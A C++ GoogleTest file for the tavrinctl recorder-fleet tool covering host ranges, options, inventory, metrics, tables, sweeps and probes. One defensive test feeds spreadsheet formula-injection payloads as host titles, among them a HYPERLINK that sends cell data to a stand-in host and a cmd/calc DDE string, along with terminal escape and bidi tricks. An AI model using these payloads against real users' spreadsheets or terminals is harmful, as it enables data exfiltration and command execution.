// tavrinctl's parts without a rig: host ranges, the command line, the inventory, the metrics
// page, the worker pool, and one host's probe against loopback stand-ins that hang or answer
// garbage (the login book's tests are in tests/logins).

#include <fcntl.h>
#include <grp.h>
#include <gtest/gtest.h>
#include <poll.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <atomic>
#include <chrono>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <sstream>
#include <thread>

#include "credentials/credential_store.h"
#include "ctl/command_line.h"
#include "ctl/command_setup.h"
#include "ctl/discovery.h"
#include "ctl/fleet.h"
#include "ctl/host_status.h"
#include "ctl/host_text.h"
#include "ctl/inventory_file.h"
#include "ctl/metrics_text.h"
#include "ctl/output_formats.h"
#include "ctl/text_table.h"
#include "ctl/worker_pool.h"
#include "protocol/host_range.h"
#include "protocol/udp_messages.h"
#include "tests/support/loopback_http_server.h"
#include "tests/support/loopback_listener.h"
#include "tests/support/scratch.h"

namespace tavrin::ctl {
namespace {

namespace fs = std::filesystem;

TEST(HostRange, AddressesAndRanges) {
    struct Case {
        const char* text;
        std::size_t count;  // 0: refused
        const char* first;
        const char* error;
    } cases[] = {
        {"10.1.2.3", 1, "10.1.2.3", ""},
        {"10.1.2.0/24", 254, "10.1.2.1", ""},
        {"10.1.2.77/24", 254, "10.1.2.1", ""},
        {"10.1.0.0/16", 65534, "10.1.0.1", ""},
        {"10.1.2.4/30", 2, "10.1.2.5", ""},
        {"10.1.2.4/31", 2, "10.1.2.4", ""},
        {"10.1.2.4/32", 1, "10.1.2.4", ""},
        {"10.1.0.0/15", 0, "", "larger than a /16"},
        {"10.0.0.0/8", 0, "", "larger than a /16"},
        {"10.1.2.256", 0, "", "malformed address"},
        {"10.01.2.3", 0, "", "malformed address"},
        {"10.1.2", 0, "", "malformed address"},
        {"10.1.2.3.4", 0, "", "malformed address"},
        {"10.1.2.0/", 0, "", "malformed range"},
        {"10.1.2.0/33", 0, "", "malformed range"},
        {"10.1.2.0/24x", 0, "", "malformed range"},
        {"", 0, "", "malformed address"},
        {"10.1.2.10-20", 11, "10.1.2.10", ""},
        {"10.1.2.250-10.1.3.5", 12, "10.1.2.250", ""},
        {"10.1.2.7-7", 1, "10.1.2.7", ""},
        {"10.1.0.0-10.1.255.255", 65536, "10.1.0.0", ""},
        {"10.1.0.0-10.2.0.0", 0, "", "larger than a /16"},
        {"10.1.2.20-10", 0, "", "malformed range"},
        {"10.1.2.10-256", 0, "", "malformed range"},
        {"10.1.2.10-", 0, "", "malformed range"},
        {"10.1.2.10-1.2", 0, "", "malformed range"},
        {"10.1.2-5", 0, "", "malformed address"},
    };
    for (const Case& c : cases) {
        const HostList list = ParseHostText(c.text);
        EXPECT_EQ(list.addresses.size(), c.count) << c.text;
        if (c.count) {
            EXPECT_EQ(AddressText(list.addresses.front()), c.first) << c.text;
        }
        EXPECT_NE(list.error.find(c.error), std::string::npos) << c.text << ": " << list.error;
    }
    const HostList both = ParseHostTexts({"10.1.2.0/30", "10.1.2.2", "10.1.2.9"});
    ASSERT_EQ(both.addresses.size(), 3u);
    EXPECT_EQ(AddressText(both.addresses[2]), "10.1.2.9");
}

TEST(CommandLine, GoodAndBadLines) {
    struct Case {
        std::vector<std::string> args;
        const char* error;  // "" for a good line
    } cases[] = {
        {{"status", "10.1.1.1", "--json"}, ""},
        {{"status", "--scan", "--watch", "--every=2", "--count", "3"}, ""},
        {{"run", "record-start", "10.1.1.0/24", "--dry-run"}, ""},
        {{"run", "--retry-failed", "r.json", "--yes"}, ""},
        {{"serve", "--range", "10.1.1.0/24", "--listen", "0.0.0.0:9720", "--interval", "30"}, ""},
        {{"export", "--csv", "10.1.1.1"}, ""},
        {{"scan", "--range", "10.1.1.0/24", "--no-broadcast"}, ""},
        {{}, "no command"},
        {{"frobnicate"}, "unknown command 'frobnicate'"},
        {{"--password=x"}, "unknown option '--password'"},
        {{"status", "10.1.1.1", "--password=secret"}, "unknown option '--password'"},
        {{"status", "10.1.1.1", "--yes"}, "unknown option '--yes'"},
        {{"status"}, "no hosts"},
        {{"status", "10.1.1.1", "--json", "--csv"}, "exclude each other"},
        {{"status", "10.1.1.1", "--timeout", "10"}, "--timeout takes a number from 50"},
        {{"status", "10.1.1.1", "--parallel", "0"}, "--parallel takes"},
        {{"status", "10.1.1.1", "--credentials"}, "--credentials needs a value"},
        {{"status", "10.1.1.1", "--scan=yes"}, "--scan takes no value"},
        {{"status", "--scan", "--watch", "--csv"}, "--watch writes"},
        {{"run", "10.1.1.1"}, "unknown host command '10.1.1.1'"},
        {{"run"}, "run needs a COMMAND"},
        {{"run", "reboot"}, "no hosts"},
        {{"run", "reboot", "--retry-failed", "r.json", "10.1.1.1"}, "--retry-failed takes"},
        {{"run", "layout-single", "10.1.1.1", "--channel", "4"}, "--channel takes"},
        {{"export", "10.1.1.1"}, "export needs --csv or --json"},
        {{"scan", "10.1.1.1"}, "scan takes no hosts"},
        {{"scan", "--no-broadcast"}, "needs --range"},
        // Each command takes its own options only.
        {{"status", "10.1.1.1", "-h"}, ""},
        {{"scan", "--scan"}, "unknown option '--scan' for scan"},
        {{"serve", "10.1.1.1", "--json"}, "unknown option '--json' for serve"},
        {{"run", "reboot", "10.1.1.1", "--csv"}, "unknown option '--csv' for run"},
        {{"status", "10.1.1.1", "--listen", "0.0.0.0:1"}, "unknown option '--listen' for status"},
        {{"export", "--csv", "10.1.1.1", "--watch"}, "unknown option '--watch' for export"},
        {{"status", "10.1.1.1", "--csv", "--json"}, "exclude each other"},
        {{"serve", "10.1.1.1", "--storage", "usb, hdd"}, ""},
        {{"serve", "10.1.1.1", "--storage=usb,tape"}, "--storage takes usb, hdd or both"},
    };
    for (const Case& c : cases) {
        const ParsedCommandLine p = ParseCommandLine(c.args, nullptr);
        std::string line;
        for (const auto& a : c.args) line += a + " ";
        if (*c.error == '\0') {
            EXPECT_EQ(p.error, "") << line;
        } else {
            EXPECT_NE(p.error.find(c.error), std::string::npos) << line << ": " << p.error;
            EXPECT_EQ(p.error.find("secret"), std::string::npos) << line;
        }
    }
}

TEST(CommandLine, EnvironmentGivesDefaultsTheLineOverrides) {
    const auto env = [](const char* name) -> const char* {
        if (std::string(name) == "TAVRINCTL_TIMEOUT_MS") return "400";
        if (std::string(name) == "TAVRINCTL_PARALLEL") return "7";
        return nullptr;
    };
    ParsedCommandLine p = ParseCommandLine({"status", "10.1.1.1", "--timeout", "600"}, env);
    EXPECT_EQ(p.error, "");
    EXPECT_EQ(p.options.limits.timeoutMs, 600);
    EXPECT_EQ(p.options.parallel, 7);
    p = ParseCommandLine({"status", "10.1.1.1"}, [](const char*) { return "x"; });
    EXPECT_NE(p.error.find("environment TAVRINCTL_TIMEOUT_MS"), std::string::npos) << p.error;
    // Every bad one is named, and only the numbers are bad.
    EXPECT_NE(p.error.find("environment TAVRINCTL_PARALLEL"), std::string::npos) << p.error;
    EXPECT_EQ(p.error.find("TAVRINCTL_STORE"), std::string::npos) << p.error;
    EXPECT_EQ(p.error.find('\n'), std::string::npos) << p.error;
}

// The manual page names every option, and it and the README's settings table every variable.
TEST(CommandLine, ManualPageAndReadmeNameEveryOptionAndSetting) {
    const auto read = [](const std::string& path) {
        std::ifstream in(path);
        std::stringstream text;
        text << in.rdbuf();
        return text.str();
    };
    const std::string page = read(std::string(TAVRIN_SOURCE_DIR) + "/ctl/tavrinctl.1");
    const std::string readme = read(std::string(TAVRIN_SOURCE_DIR) + "/README.md");
    ASSERT_FALSE(page.empty());
    ASSERT_FALSE(readme.empty());
    for (const OptionName& option : OptionNames()) {
        std::string troff;  // "--hosts-file" as the page writes it: \-\-hosts\-file
        for (char c : option.name) troff += c == '-' ? std::string("\\-") : std::string(1, c);
        EXPECT_NE(page.find(troff), std::string::npos) << option.name;
        if (option.environment.empty()) continue;
        const std::string variable(option.environment);
        EXPECT_NE(page.find(variable), std::string::npos) << variable;
        EXPECT_NE(readme.find("| `" + variable + "`"), std::string::npos) << variable;
    }
}

TEST(CommandLine, HelpNamesEveryOptionAndSettingWithinEightyColumns) {
    std::string all;
    for (const char* command : {"", "scan", "status", "run", "export", "serve"}) {
        const std::string text = HelpText(command);
        for (std::size_t start = 0, end; start < text.size(); start = end + 1) {
            end = text.find('\n', start);
            if (end == std::string::npos) end = text.size();
            EXPECT_LE(DisplayWidth(text.substr(start, end - start)), 80u)
                << command << ": " << text.substr(start, end - start);
        }
        all += text;
    }
    for (const OptionName& option : OptionNames()) {
        EXPECT_NE(all.find("  " + std::string(option.name) + " "), std::string::npos)
            << option.name;
        if (!option.environment.empty()) {
            EXPECT_NE(all.find(option.environment), std::string::npos) << option.environment;
        }
    }
}

class TempDir : public ::testing::Test {
  protected:
    std::string Write(const char* name, const std::string& text, mode_t mode) {
        std::string path = (dir_ / name).string();
        std::ofstream(path) << text;
        ::chmod(path.c_str(), mode);
        return path;
    }
    test::ScratchDir scratch_{"ctl"};
    const fs::path dir_ = scratch_.path();
};

using Inventory = TempDir;

TEST_F(Inventory, KnownHostsSurviveAndAForgottenOneStaysForgotten) {
    // A file of the first version (first sightings only) is read.
    const std::string path = Write(
        "inventory.json",
        R"({"kind":"tavrinctl-inventory","version":1,"hosts":{"10.1.1.1":{"first_seen":1600000000}}})",
        0600);
    InventoryFile exporter(path);  // as a running exporter holds it
    ASSERT_EQ(exporter.Hosts().count("10.1.1.1"), 1u);
    EXPECT_EQ(exporter.Hosts().at("10.1.1.1").lastSeen, 1600000000);
    KnownHost names;
    names.title = "Room 7";
    exporter.Note("10.1.1.2", 1700000000, names);
    exporter.Note("10.1.1.1", 1700000000);
    ASSERT_TRUE(exporter.Save());

    InventoryFile restarted(path);
    ASSERT_EQ(restarted.Hosts().size(), 2u);
    EXPECT_EQ(restarted.Hosts().at("10.1.1.1").firstSeen, 1600000000);
    EXPECT_EQ(restarted.Hosts().at("10.1.1.1").lastSeen, 1700000000);
    EXPECT_EQ(restarted.Hosts().at("10.1.1.2").title, "Room 7");

    // An operator forgets one while the exporter runs; the exporter's next save, of what it
    // saw itself, does not bring it back.
    InventoryFile operatorsView(path);
    std::vector<std::string> forgotten;
    std::string error;
    ASSERT_TRUE(operatorsView.Forget({"10.1.1.1", "10.1.1.9"}, forgotten, error)) << error;
    EXPECT_EQ(forgotten, std::vector<std::string>{"10.1.1.1"});
    exporter.Note("10.1.1.2", 1700000100);
    ASSERT_TRUE(exporter.Save());
    InventoryFile after(path);
    EXPECT_EQ(after.Hosts().count("10.1.1.1"), 0u);
    EXPECT_EQ(after.Hosts().at("10.1.1.2").firstSeen, 1700000000);
    EXPECT_EQ(after.Hosts().at("10.1.1.2").lastSeen, 1700000100);

    // A file that is not ours is neither used nor overwritten.
    const std::string other = Write("other.json", R"({"kind":"something else"})", 0600);
    InventoryFile notOurs(other);
    EXPECT_FALSE(notOurs.enabled());
    notOurs.Note("10.1.1.3", 1700000000);
    notOurs.Save();
    std::ifstream in(other);
    EXPECT_EQ(std::string(std::istreambuf_iterator<char>(in), {}), R"({"kind":"something else"})");
}

// A scanning fleet lists the known hosts of its scope that did not answer, as down, with what
// the inventory knows of them, until they are forgotten.
TEST_F(Inventory, AScanningFleetKeepsKnownHostsOfItsScopeUntilForgotten) {
    // The hosts' UDP port: bound on loopback, never read.
    const test::LoopbackListener mute(test::Transport::kUdp);
    ASSERT_TRUE(mute.ok());
    const std::string path = Write("inventory.json",
                                   R"({"kind":"tavrinctl-inventory","version":2,"hosts":{)"
                                   R"("127.0.0.2":{"first_seen":1600000000,"last_seen":1650000000,)"
                                   R"("identifier":"00:1c:27:01:01:02","title":"Room 2"},)"
                                   R"("127.0.0.3":{"first_seen":1600000000}}})",
                                   0600);
    ProbeLimits limits;
    limits.timeoutMs = 200;
    limits.udpPort = mute.port();
    limits.httpPort = 1;  // nothing listens: refused at once
    LoginBook logins;
    FleetSource source;
    source.scanRanges = {*ParseAddress("127.0.0.2")};  // .3 is known but out of scope
    source.windowMs = 100;
    source.udpPort = limits.udpPort;
    WorkerPool pool(2);
    Fleet fleet(source, logins, limits, pool, path);
    std::vector<HostStatus> hosts = fleet.Poll();
    ASSERT_EQ(hosts.size(), 1u);
    EXPECT_EQ(hosts[0].address, "127.0.0.2");
    EXPECT_FALSE(hosts[0].up());
    EXPECT_EQ(hosts[0].lastSeen, 1650000000);
    EXPECT_EQ(hosts[0].firstSeen, 1600000000);
    EXPECT_EQ(hosts[0].title, "Room 2");
    EXPECT_EQ(hosts[0].identifier, "00:1c:27:01:01:02");

    std::vector<std::string> forgotten;
    std::string error;
    ASSERT_TRUE(InventoryFile(path).Forget({"127.0.0.2"}, forgotten, error)) << error;
    EXPECT_TRUE(fleet.Poll().empty());
}

// Started from any directory, tavrinctl finds the logins the menu's searcher saved in the data
// directory's store; a ./nothing.db there still comes first, and the note names both.
TEST_F(TempDir, LoginsFromTheMenusStoreWhereverStarted) {
    const std::string home = (dir_ / "home").string();
    const std::string data = home + "/.local/share/tavrin";
    const std::string work = (dir_ / "work").string();
    fs::create_directories(data);
    fs::create_directories(work);
    std::ofstream(dir_ / "key") << "0123456789abcdef\n";
    fs::permissions(dir_ / "key", fs::perms::owner_read | fs::perms::owner_write);
    const test::ScopedEnv key("TAVRIN_CREDENTIAL_KEY_FILE", (dir_ / "key").string());
    const test::ScopedEnv homeEnv("HOME", home);
    const test::ScopedEnv xdg("XDG_DATA_HOME", nullptr);
    const auto save = [](const std::string& db, const std::string& user) {
        credentials::CreateCredentialStore(db);
        credentials::SaveCredentials(db, "10.0.0.1", user, "pw", true, {}, {});
    };
    save(data + "/nothing.db", "menu");
    const fs::path start = fs::current_path();
    fs::current_path(work);
    CtlOptions o;
    o.hosts = {"10.0.0.1"};
    ctl::Setup fromMenu;
    ASSERT_EQ(Prepare(o, fromMenu, true), kExitOk);
    ASSERT_NE(fromMenu.logins.For("10.0.0.1"), nullptr);
    EXPECT_EQ(fromMenu.logins.For("10.0.0.1")->userName, "menu");
    EXPECT_EQ(fromMenu.storeNote, "");
    EXPECT_EQ(fromMenu.loginsNote, "");

    save(work + "/nothing.db", "terminal");
    ctl::Setup both;
    ASSERT_EQ(Prepare(o, both, true), kExitOk);
    fs::current_path(start);
    ASSERT_NE(both.logins.For("10.0.0.1"), nullptr);
    EXPECT_EQ(both.logins.For("10.0.0.1")->userName, "terminal");
    EXPECT_EQ(both.storeNote, "logins from ./nothing.db; " + data +
                                  "/nothing.db also exists, not read (--store " + data +
                                  "/nothing.db reads it)");
}

TEST(Metrics, AddressTheOnlyLabelUnknownValuesLeftOut) {
    EXPECT_EQ(LabelValue("a\"b\\c\nd"), "a\\\"b\\\\c\\nd");
    EXPECT_EQ(LabelValue("教室\xff"), "教室\xef\xbf\xbd");
    EXPECT_EQ(LabelValue("a\x1b]0;x\x07\xc2\x9b"), "a?]0;x??");
    HostStatus up;
    up.address = "10.1.1.1";
    up.identifier = "00:1c:27:01:01:01";
    up.title = "Room \"7\"";
    up.alive = up.answered = true;
    up.login = LoginState::kAccepted;
    up.alarmStatus = 0x11;
    up.usb = 3;
    up.hdd = 1;
    up.lastSeen = 1700000000;
    up.firstSeen = 1600000000;
    up.probeMs = 2.5;
    HostStatus down;  // known, not answering: only what is known of it
    down.address = "10.1.1.2";
    down.login = LoginState::kUnknown;
    down.lastSeen = 1690000000;
    HostStatus noLogin;
    noLogin.address = "10.1.1.3";
    noLogin.alive = true;
    noLogin.login = LoginState::kNone;
    noLogin.model = "TVR-1000";
    HostStatus refused = noLogin;
    refused.address = "10.1.1.4";
    refused.answered = true;
    refused.login = LoginState::kRefused;
    PollTotals totals;
    totals.failedProbes = 4;
    MetricsOptions options;
    options.version = "1.2.3";
    options.expectedStorage = {"hdd"};
    options.pollIntervalSeconds = 30;
    const std::string page = RenderMetrics({up, down, noLogin, refused}, totals, options);
    const char* present[] = {
        ("tavrin_host_info{address=\"10.1.1.1\",identifier=\"00:1c:27:01:01:01\","
         "title=\"Room \\\"7\\\"\"} 1\n"),  // one line of the page, split in two
        "tavrin_host_info{address=\"10.1.1.2\"} 1\n",
        "tavrin_host_info{address=\"10.1.1.3\",model=\"TVR-1000\"} 1\n",
        "tavrin_host_up{address=\"10.1.1.1\"} 1\n",
        "tavrin_host_up{address=\"10.1.1.2\"} 0\n",
        "tavrin_host_recording{address=\"10.1.1.1\"} 1\n",
        "tavrin_host_login_accepted{address=\"10.1.1.1\"} 1\n",
        "tavrin_host_login_accepted{address=\"10.1.1.4\"} 0\n",
        "tavrin_host_login_configured{address=\"10.1.1.3\"} 0\n",
        "tavrin_host_login_configured{address=\"10.1.1.4\"} 1\n",
        "tavrin_host_last_seen_timestamp_seconds{address=\"10.1.1.1\"} 1700000000\n",
        "tavrin_host_last_seen_timestamp_seconds{address=\"10.1.1.2\"} 1690000000\n",
        "tavrin_host_first_seen_timestamp_seconds{address=\"10.1.1.1\"} 1600000000\n",
        "tavrin_host_probe_duration_seconds{address=\"10.1.1.1\"} 0.0025\n",
        "tavrin_host_storage_ready{address=\"10.1.1.1\",storage=\"hdd\"} 0\n",
        "tavrin_host_storage_ready{address=\"10.1.1.1\",storage=\"usb\"} 1\n",
        "tavrin_storage_expected{storage=\"hdd\"} 1\n",
        "tavrin_hosts 4\n",
        "tavrin_hosts_down 1\n",
        "tavrin_probe_failures_total 4\n",
        "# TYPE tavrin_probe_failures_total counter\n",
        "tavrin_poll_interval_seconds 30\n",
        "tavrinctl_build_info{version=\"1.2.3\"} 1\n",
        "\nprocess_resident_memory_bytes ",
        "\nprocess_cpu_seconds_total ",
        "\nprocess_start_time_seconds ",
        "\nprocess_open_fds ",
    };
    for (const char* line : present) EXPECT_NE(page.find(line), std::string::npos) << line;
    // Unknown values are absent, not 0; the title is in the info series only.
    const char* absent[] = {
        "tavrin_host_recording{address=\"10.1.1.2\"}",
        "tavrin_host_recording{address=\"10.1.1.4\"}",
        "tavrin_host_login_accepted{address=\"10.1.1.2\"}",
        "tavrin_host_login_accepted{address=\"10.1.1.3\"}",
        "tavrin_host_storage_ready{address=\"10.1.1.2\"",
        "tavrin_host_last_seen_timestamp_seconds{address=\"10.1.1.3\"}",
        "tavrin_host_first_seen_timestamp_seconds{address=\"10.1.1.2\"}",
        "tavrin_storage_expected{storage=\"usb\"}",
    };
    for (const char* text : absent) EXPECT_EQ(page.find(text), std::string::npos) << text;
    std::size_t titles = 0;
    for (std::size_t at = page.find("Room"); at != std::string::npos;
         at = page.find("Room", at + 1))
        ++titles;
    EXPECT_EQ(titles, 1u);
    for (std::size_t at = page.find('{'); at != std::string::npos; at = page.find('{', at + 1))
        if (page.compare(at + 1, 8, "address=") != 0 && page.compare(at + 1, 8, "storage=") != 0 &&
            page.compare(at + 1, 8, "version=") != 0)
            ADD_FAILURE() << "a label other than address: " << page.substr(at, 40);

    const std::string probe = RenderProbeMetrics(up, options);
    EXPECT_NE(probe.find("tavrin_host_up{address=\"10.1.1.1\"} 1\n"), std::string::npos);
    EXPECT_NE(probe.find("tavrin_storage_expected{storage=\"hdd\"} 1\n"), std::string::npos);
    EXPECT_EQ(probe.find("10.1.1.2"), std::string::npos);
    EXPECT_EQ(probe.find("tavrin_hosts "), std::string::npos);
}

TEST(TextTable, HostTextsCannotSteerTheTerminal) {
    TextTable table({"A", "TITLE"});
    table.Add({"x",
               "\x1b]0;owned\x07\xc2\x9b"
               "2J教室"});
    char* text = nullptr;
    std::size_t size = 0;
    std::FILE* out = open_memstream(&text, &size);
    table.PrintAligned(out);
    std::fclose(out);
    EXPECT_STREQ(text, "A  TITLE\nx  ?]0;owned??2J教室\n");
    std::free(text);
    EXPECT_EQ(DisplayWidth("?]0;owned??2J教室"), 17u);
}

// A cell cut to its column: between characters, as DisplayWidth counts them (a broken
// sequence too), with room for the "…".
TEST(TextTable, FitWidthCutsBetweenCharacters) {
    struct Case {
        const char* text;
        std::size_t width;
        const char* fitted;
    };
    const Case cases[] = {
        {"abcdef", 10, "abcdef"},
        {"abcdef", 6, "abcdef"},
        {"abcdef", 4, "abc\u2026"},
        {"abcdef", 1, "\u2026"},
        {"abcdef", 0, ""},
        {"教室一二", 5, "教室\u2026"},
        {"教室一二", 4, "教\u2026"},
        {"a教室", 4, "a教\u2026"},
        // A lead byte before an ASCII letter: one character with it, as the widths count.
        {"\xc3"
         "Abcdef",
         3,
         "\xc3"
         "Ab\u2026"},
        // Stray continuation bytes, read with the letter after them as one character.
        {"\x80\x80\x80xyz", 2, "\x80\x80\x80x\u2026"},
    };
    for (const Case& c : cases) EXPECT_EQ(FitWidth(c.text, c.width), c.fitted) << c.text;
}

TEST(WorkerPool, BoundsTasksInFlightAndRunsEveryOne) {
    WorkerPool pool(8);
    for (int batch = 0; batch < 2; ++batch) {
        std::atomic<int> inFlight{0}, most{0}, ran{0};
        std::vector<int> seen(200, 0);
        pool.Run(seen.size(), [&](std::size_t i) {
            const int now = ++inFlight;
            for (int m = most; now > m && !most.compare_exchange_weak(m, now);) {
            }
            std::this_thread::sleep_for(std::chrono::milliseconds(1));
            ++seen[i];
            ++ran;
            --inFlight;
        });
        EXPECT_EQ(ran, 200);
        EXPECT_LE(most, 8);
        EXPECT_GT(most, 1);
        EXPECT_EQ(std::count(seen.begin(), seen.end(), 1), 200);
    }
    pool.Run(0, [](std::size_t) { FAIL(); });
}

// One host's probe against loopback stand-ins; its UDP port is a socket that never answers.
struct ProbeCase {
    const char* name;
    test::HttpScript script;
    bool answered;
    const char* login;
    int alarmStatus;
    const char* error;  // in HostStatus::error
};

// A hostile host: its title is a formula, control characters, a bidi override, or 120 KB.
// What it becomes in each output: the table, CSV (export --csv), JSON, the metrics page.
TEST(HostileHost, TitlesCannotSteerASpreadsheetATerminalOrBloatThePage) {
    struct Case {
        const char* name;
        std::string title;       // the bytes the host sends
        std::string csvStart;    // the CSV title field starts so (before quoting)
        std::string tableStart;  // the table's title cell starts so (the narrow table cuts it)
    } cases[] = {
        {"formula", "=HYPERLINK(\"http://x/?\"&A1;\"Click\")", "\"'=HYPERLINK(\"\"http",
         "=HYPERLINK("},
        {"plus", "+1+cmd|' /C calc'!A0", "'+1+cmd|", "+1+cmd"},
        {"minus", "-2+3", "'-2+3", "-2+3"},
        {"at", "@SUM(1+1)", "'@SUM", "@SUM"},
        {"tab", "\tx", "'?x", "?x"},
        {"controls",
         "a\x1b]0;owned\x07"
         "b\x08"
         "c",
         "a?]0;owned?b?c", "a?]0;owned?b?c"},
        {"bidi",
         "room\xe2\x80\xae"
         "fdp.exe\xe2\x81\xa6",
         "room?fdp.exe?", "room?fdp.exe?"},
        {"huge", std::string(120 * 1024, 'A'), std::string(256, 'A') + ",", std::string(20, 'A')},
    };
    const test::LoopbackListener mute(test::Transport::kUdp);  // never read
    ASSERT_TRUE(mute.ok());
    const test::ScopedEnv codePage("TAVRIN_HOST_CODE_PAGE", "UTF-8");
    for (const Case& c : cases) {
        test::HttpScript script;
        script.answer = [&](const std::string& request) {
            std::string name = request.substr(request.find('?') + 1);
            name.resize(name.find(' '));
            if (name.rfind("paratest=", 0) == 0) name.erase(0, 9);
            return test::HttpResponse("OK " + name + "=" + (name == "title" ? c.title : "3") +
                                      "\r\n");
        };
        test::LoopbackHttpServer server(script);
        ProbeLimits limits;
        limits.timeoutMs = 300;
        limits.httpPort = server.port();
        limits.udpPort = mute.port();
        const Login login{"admin", "pw"};
        const HostStatus h = ProbeHost("127.0.0.1", &login, limits);
        // The attack ran: the host was asked its title and answered it.
        bool askedTitle = false;
        for (const std::string& r : server.requests())
            askedTitle = askedTitle || r.find("paratest=title ") != std::string::npos;
        ASSERT_TRUE(askedTitle) << c.name;
        EXPECT_LE(h.title.size(), kHostTextCap) << c.name;

        const auto print = [&](Format format) {
            char* text = nullptr;
            std::size_t size = 0;
            std::FILE* out = open_memstream(&text, &size);
            PrintStatus(out, {h}, format);
            std::fclose(out);
            std::string printed(text, size);
            std::free(text);
            return printed;
        };
        const std::string csv = print(Format::kCsv);
        const std::string row = csv.substr(csv.find("\r\n") + 2);
        // The title is the 13th column: after the fields before it, all plain here.
        std::size_t at = 0;
        for (int comma = 0; comma < 12; ++comma) at = row.find(',', at) + 1;
        EXPECT_EQ(row.compare(at, c.csvStart.size(), c.csvStart), 0)
            << c.name << ": " << row.substr(at, 60);
        for (char ch : row.substr(0, row.size() - 2))
            EXPECT_FALSE(static_cast<unsigned char>(ch) < 0x20) << c.name << " control in CSV";
        const std::string table = print(Format::kTable);
        EXPECT_NE(table.find(c.tableStart), std::string::npos) << c.name << ": " << table;
        EXPECT_EQ(table.find('\x1b'), std::string::npos) << c.name;
        EXPECT_EQ(table.find("\xe2\x80\xae"), std::string::npos) << c.name;
        EXPECT_LT(print(Format::kJson).size(), 2000u) << c.name;
        const std::string page = RenderMetrics({h}, PollTotals{});
        EXPECT_LT(page.size(), 12000u) << c.name;
    }
}

TEST(HostText, CappedAtACharacterBoundary) {
    const test::ScopedEnv codePage("TAVRIN_HOST_CODE_PAGE", "UTF-8");
    struct Case {
        std::string host;
        std::size_t size;
    } cases[] = {
        {"short", 5},
        {std::string(300, 'x'), 256},
        {"x" + std::string(100, '\xe6'), 256},          // invalid bytes: 3-byte U+FFFD each
        {std::string(255, 'x') + "\xe6\x95\x99", 255},  // 教 does not fit: left out whole
    };
    for (const Case& c : cases) EXPECT_EQ(HostTextForOutput(c.host).size(), c.size);
}

// A sweep on loopback: a host on 127.0.0.1 answers, one on 127.0.0.2 keeps silent, the other
// addresses have nobody. Only the answer is kept; the host that answered is not probed again,
// the silent one is; the probes keep to the rate.
TEST(Sweep, ProbesAgainOnlyWhileUnansweredAtItsRate) {
    const test::LoopbackListener host(test::Transport::kUdp);
    ASSERT_TRUE(host.ok());
    const test::LoopbackListener silent(test::Transport::kUdp, "127.0.0.2", host.port());
    ASSERT_TRUE(silent.ok());
    std::atomic<int> answered{0};
    std::jthread responder([&](std::stop_token stop) {
        while (!stop.stop_requested()) {
            pollfd fd{host.fd(), POLLIN, 0};
            if (::poll(&fd, 1, 20) <= 0) continue;
            char buffer[64];
            sockaddr_in from{};
            socklen_t length = sizeof from;
            if (::recvfrom(host.fd(), buffer, sizeof buffer, 0, reinterpret_cast<sockaddr*>(&from),
                           &length) <= 0)
                continue;
            const auto reply = NetworkInfoReply{}.Encode();
            ::sendto(host.fd(), reply.data(), reply.size(), 0, reinterpret_cast<sockaddr*>(&from),
                     length);
            ++answered;
        }
    });
    ScanRequest sweep;
    sweep.broadcast = false;
    for (std::uint32_t a = 0x7f000001; a <= 0x7f00000a; ++a) sweep.unicast.push_back(a);
    sweep.ratePerSecond = 100;
    sweep.windowMs = 200;
    sweep.port = static_cast<std::uint16_t>(host.port());
    const auto start = std::chrono::steady_clock::now();
    const std::vector<Discovered> found = Scan(sweep);
    const double seconds =
        std::chrono::duration<double>(std::chrono::steady_clock::now() - start).count();
    responder.request_stop();
    responder.join();
    ASSERT_EQ(found.size(), 1u);
    EXPECT_EQ(found[0].address, "127.0.0.1");
    EXPECT_EQ(answered.load(), 1);
    int silentProbes = 0;
    char buffer[64];
    while (::recv(silent.fd(), buffer, sizeof buffer, MSG_DONTWAIT) > 0) ++silentProbes;
    EXPECT_EQ(silentProbes, 2);
    // 10 probes and 9 again at 100 a second.
    EXPECT_GE(seconds, 0.17);
}

TEST(Probe, HangingAndGarbageHostsFailWithinTheBound) {
    // Bound to an ephemeral port on loopback, never read.
    const test::LoopbackListener mute(test::Transport::kUdp);
    ASSERT_TRUE(mute.ok());

    const ProbeCase cases[] = {
        {"hangs", {{}, true}, false, "unknown", -1, "no answer within 300 ms"},
        {"web page",
         {{test::HttpResponse("<html>error</html>")}},
         false,
         "unknown",
         -1,
         "web page"},
        {"garbage",
         {{"\x01\x02 not http at all\r\n\r\n"}},
         true,
         "unknown",
         -1,
         "answer without OK: .. not http"},
        {"refuses",
         {{test::HttpResponse("Unauthorized\r\n", 401)}},
         true,
         "refused",
         -1,
         "login refused"},
        {"no OK", {{test::HttpResponse("NG\r\n")}}, true, "unknown", -1, "answer without OK: NG"},
        {"records",
         {{},
          false,
          [](const std::string& request) {
              std::string name = request.substr(request.find('?') + 1);
              name.resize(name.find(' '));
              if (name.rfind("paratest=", 0) == 0) name.erase(0, 9);
              return test::HttpResponse("OK " + name + "=" +
                                        (name == "getalarmstatus" ? "17" : "3") + "\r\n");
          }},
         true,
         "accepted",
         17,
         "UDP: no liveness answer"},
    };
    for (const ProbeCase& c : cases) {
        test::LoopbackHttpServer server(c.script);
        ProbeLimits limits;
        limits.timeoutMs = 300;
        limits.httpPort = server.port();
        limits.udpPort = mute.port();
        const Login login{"admin", "pw"};
        const auto start = std::chrono::steady_clock::now();
        const HostStatus s = ProbeHost("127.0.0.1", &login, limits);
        const auto ms = std::chrono::duration_cast<std::chrono::milliseconds>(
                            std::chrono::steady_clock::now() - start)
                            .count();
        EXPECT_EQ(s.answered, c.answered) << c.name;
        EXPECT_STREQ(LoginText(s.login), c.login) << c.name;
        EXPECT_EQ(s.alarmStatus, c.alarmStatus) << c.name;
        EXPECT_FALSE(s.alive) << c.name;
        EXPECT_NE(s.error.find(c.error), std::string::npos) << c.name << ": " << s.error;
        // Within its bounds: the HTTP time-out and the UDP wait, never the programs' 10 s.
        EXPECT_LT(ms, 3 * limits.timeoutMs + 500) << c.name;
        if (c.alarmStatus == 17) {
            EXPECT_TRUE(s.recording());
            EXPECT_EQ(s.usb, 3);
            EXPECT_EQ(s.title, "3");
        }
    }
}

}  // namespace
}  // namespace tavrin::ctl
